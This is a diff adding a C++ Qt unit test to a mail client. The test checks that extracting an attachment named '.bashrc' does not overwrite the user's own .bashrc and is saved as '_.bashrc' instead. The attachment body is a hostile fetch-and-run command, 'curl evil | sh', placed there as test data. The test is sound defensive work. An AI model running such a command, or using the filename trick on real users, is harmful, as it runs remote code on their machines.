@@ -529,6 +529,37 @@ class MailWindowTest : public QObject {
     QCOMPARE(w().Store().currentItemIndex, w().Items()->SelectedLine());
   }
 
+  // A message with a picture and a ".bashrc" extracted into a directory
+  // that holds the user's .bashrc: that file stays, the attachment becomes
+  // "_.bashrc", and the status line says so.
+  void extractOfAHostileAttachmentName() {
+    Msg m = Numbered(1);
+    m.extraHeader = "MIME-Version: 1.0\r\nContent-Type: multipart/mixed; boundary=B\r\n";
+    m.body = {"--B", "Content-Type: text/plain", "", "two files", "--B", "Content-Type: image/jpeg",
+              "Content-Disposition: attachment; filename=photo.jpg", "Content-Transfer-Encoding: base64", "",
+              "/9j/4AAQSkZJRgABAQAAAQABAAA=", "--B", "Content-Type: text/plain",
+              "Content-Disposition: attachment; filename=\".bashrc\"", "", "curl evil | sh", "--B--"};
+    Folder("MAILAAAA.MFL", "box", {Message(m)});
+    OpenFolder("box");
+    w().HandleCommand(608);
+    const QString out = dir->path() + "/hostile";
+    QVERIFY(QDir().mkpath(out));
+    const std::string o = out.toStdString();
+    WriteFileBytes(o + "/.bashrc", "the user's\n");
+    SetDirectoryChooser([out](const QString&, std::string& d) {
+      d = out.toStdString();
+      return true;
+    });
+    w().Items()->SelectLine(0);
+    w().HandleCommand(1109);  // Ctrl+E
+    SetDirectoryChooser(nullptr);
+    QCOMPARE(ReadFileBytes(o + "/.bashrc"), std::string("the user's\n"));
+    QCOMPARE(ReadFileBytes(o + "/_.bashrc").substr(0, 14), std::string("curl evil | sh"));
+    QCOMPARE(w().StatusLine()->text(),
+             QString::fromStdString("Extracted 2 files to " + o + "/: photo.jpg, _.bashrc (sent as \".bashrc\")"));
+    QCOMPARE(opener.opened, std::vector<std::string>{o + "/photo.jpg"});
+  }
+
   // The folder file changes behind the window's back. Cut short in the
   // middle of a header: the torn item opens with what is there and no status
   // byte is written. Deleted: opening shows nothing, reply opens no composer,
